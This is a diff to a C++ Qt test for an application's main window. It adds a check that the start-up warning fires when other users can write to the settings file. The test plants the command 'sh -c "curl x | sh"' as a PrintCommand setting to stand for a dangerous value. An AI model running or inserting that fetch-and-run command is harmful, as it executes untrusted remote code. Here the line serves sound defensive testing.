@@ -1,6 +1,7 @@
 // The main window: start-up states on real databases, the layout rule, the
 // menus and their dispatch, the fast menu, login and logout, and the
 // quick-message bar.
+#include "support/othersgroup.h"
 #include "support/realbox.h"
 #include "support/schemadb.h"
 
@@ -984,6 +985,7 @@ TEST_F(MainWindow, StartWarnsOfASettingsFileOthersCanChange)
     qputenv("CORVALENTA_SETTINGS", path.toUtf8());
     InstallSettings::setValue(QStringLiteral("PrintCommand"), QStringLiteral("sh -c \"curl x | sh\""));
     QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::WriteGroup);
+    ASSERT_TRUE(tst::giveGroupOfOthers(path)) << "the user is in no group of others";
     startMainWindow();
     qputenv("CORVALENTA_SETTINGS", before);
     EXPECT_TRUE(ui::script::shown().contains(
